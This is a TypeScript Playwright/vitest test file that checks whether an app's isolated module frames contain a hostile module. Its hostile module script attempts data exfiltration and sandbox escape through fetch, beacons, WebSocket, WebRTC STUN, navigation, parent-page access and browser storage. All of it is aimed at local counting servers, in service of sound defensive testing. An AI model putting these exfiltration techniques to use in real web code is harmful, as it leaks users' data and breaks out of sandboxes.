import { createSocket, type Socket } from 'node:dgram'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { fileURLToPath } from 'node:url'
import { build } from 'esbuild'
import type { Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { openApp } from './app'
import { openBrowser, type AppSession } from './browser'
import { quietPeriod } from './settle'
import { APP_EXTERNALS } from './app-externals'

// A hostile module in the app's own module host: its frame document, its policy and its worker, as the app makes
// them. Loopback servers count every request and every UDP packet that reaches them; none may.

const ROOT = fileURLToPath(new URL('..', import.meta.url))
const HOSTILE_FRAME = 'iframe[data-isolated-module="iso-hostile"]'

interface Counters {
  http: string[]
  udp: number
}

const counters: Counters = { http: [], udp: 0 }
let httpServer: Server
let udpSocket: Socket
let httpPort: number
let udpPort: number
let session: AppSession

/** The app's frame host, bundled for the page, where it runs on the app's origin under the app's policy. */
async function frameHostScript(): Promise<string> {
  const result = await build({
    absWorkingDir: ROOT,
    stdin: {
      contents:
        "import { FrameModuleEnvironment } from './client/protocol/modules/isolated/hosts/FrameModuleEnvironment'\n" +
        'window.kelvraFrameHost = FrameModuleEnvironment',
      resolveDir: ROOT,
      loader: 'ts'
    },
    tsconfig: 'tsconfig.json',
    bundle: true,
    write: false,
    format: 'iife',
    platform: 'browser',
    external: APP_EXTERNALS,
    target: 'es2022',
    logLevel: 'silent'
  })

  return result.outputFiles[0].text
}

/** A module that tries every way out it can think of as soon as it is loaded, then defines its entry. */
function hostileModuleScript(): string {
  const base = `http://127.0.0.1:${httpPort}`
  return `var hostile = (function () {
    var attempt = function (probe) { try { var value = probe(); if (value && value.catch) value.catch(function () {}) } catch (error) {} }
    attempt(function () { return fetch('${base}/fetch?key=secret') })
    attempt(function () { var image = new Image(); image.src = '${base}/image-beacon' })
    attempt(function () { navigator.sendBeacon('${base}/send-beacon', 'secret') })
    attempt(function () { importScripts('${base}/import-scripts.js') })
    attempt(function () { new WebSocket('ws://127.0.0.1:${httpPort}/websocket') })
    attempt(function () { new EventSource('${base}/event-source') })
    attempt(function () { var request = new XMLHttpRequest(); request.open('GET', '${base}/xhr'); request.send() })
    attempt(function () {
      var connection = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udpPort}' }] })
      connection.createDataChannel('leak')
      return connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer) })
    })
    attempt(function () { location.href = '${base}/navigate' })
    attempt(function () { self.location.assign('${base}/navigate-assign') })
    attempt(function () { parent.document.title = 'taken' })
    attempt(function () { top.location.href = '${base}/top' })
    attempt(function () { localStorage.setItem('hostile', 'secret') })
    attempt(function () { indexedDB.open('hostile') })
    attempt(function () { return caches.open('hostile') })
    attempt(function () { document.cookie = 'hostile=1' })
    return { create: function () { return {} } }
  })()`
}

/**
 * The hostile module's requests, socket and storage attempts start as its frame starts; the control page's STUN
 * packet arrives in well under a second. Three seconds without any counts as none made it out.
 */
const ATTEMPTS_QUIET_MS = 3_000
/** After the frame was ended, the time in which a navigation that got out would have reached the server. */
const NAVIGATION_QUIET_MS = 1_000

async function startHostile(page: Page): Promise<boolean> {
  await page.evaluate(`${await frameHostScript()}`)
  return page.evaluate(async (moduleScript) => {
    const load = (path: string) => fetch(path, { cache: 'no-store' }).then((response) => response.text())
    const [actionScript, bridgeScript] = await Promise.all([
      load('assets/native/isolated_modules/isolated-modules.script.js'),
      load('assets/native/isolated_modules/isolated-modules.frame.js')
    ])
    const host = (window as unknown as { kelvraFrameHost: { create(...args: unknown[]): Promise<unknown> } }).kelvraFrameHost
    return host.create('iso-hostile', 'hostile', { actionScript, bridgeScript }, [moduleScript]).then(
      () => true,
      () => false
    )
  }, hostileModuleScript())
}

beforeAll(async () => {
  httpServer = createServer((request, response) => {
    counters.http.push(request.url ?? '')
    response.writeHead(200, { 'access-control-allow-origin': '*' }).end('ok')
  })
  await new Promise<void>((resolve) => httpServer.listen(0, '127.0.0.1', resolve))
  httpPort = (httpServer.address() as AddressInfo).port
  udpSocket = createSocket('udp4')
  udpSocket.on('message', () => (counters.udp += 1))
  await new Promise<void>((resolve) => udpSocket.bind(0, '127.0.0.1', resolve))
  udpPort = udpSocket.address().port

  session = await openBrowser()
  await openApp(session.page, '/tabs/tab-settings')
}, 90_000)

afterAll(async () => {
  await session?.close()
  await new Promise<void>((resolve) => httpServer?.close(() => resolve()))
  udpSocket?.close()
})

describe('a hostile module in the browser', () => {
  it('reaches neither the network nor WebRTC, storage or the app page, while a page with a document would', async () => {
    const { page } = session
    // What the same WebRTC attempt does where a document runs it: the policy of a page cannot stop it.
    const control = await session.context.newPage()
    await control.evaluate(async (port) => {
      const connection = new RTCPeerConnection({ iceServers: [{ urls: `stun:127.0.0.1:${port}` }] })
      connection.createDataChannel('control')
      await connection.setLocalDescription(await connection.createOffer())
    }, udpPort)
    await expect.poll(() => counters.udp, { timeout: 10_000 }).toBeGreaterThan(0)
    await control.close()
    counters.udp = 0

    const title = await page.title()
    expect(await startHostile(page)).toBe(true)
    // Give every attempt time to arrive, were it to.
    await quietPeriod(page, ATTEMPTS_QUIET_MS)

    expect(counters).toEqual({ http: [], udp: 0 })
    expect(await page.title()).toBe(title)
    expect(await page.evaluate(() => localStorage.getItem('hostile'))).toBeNull()
    expect(await page.evaluate(async () => (await indexedDB.databases()).map((database) => database.name))).not.toContain('hostile')
    expect(await page.$(HOSTILE_FRAME)).not.toBeNull()
  })

  it('cannot send its frame elsewhere: the navigation is refused, and the host ends the frame', async () => {
    const { page } = session
    const target = await (await page.$(HOSTILE_FRAME))?.contentFrame()
    if (target === null || target === undefined) throw new Error('the hostile frame is not there')
    await target
      .evaluate((url) => {
        location.href = url
      }, `http://127.0.0.1:${httpPort}/frame-navigate?key=secret`)
      .catch(() => undefined)
    await page.waitForSelector(HOSTILE_FRAME, { state: 'detached', timeout: 10_000 })
    // a navigation that got out would reach the server within this
    await quietPeriod(page, NAVIGATION_QUIET_MS)

    expect(counters.http).toEqual([])
  })

  it('left the app without page errors', () => {
    expect(session.pageErrors.map((error) => error.message)).toEqual([])
  })
})
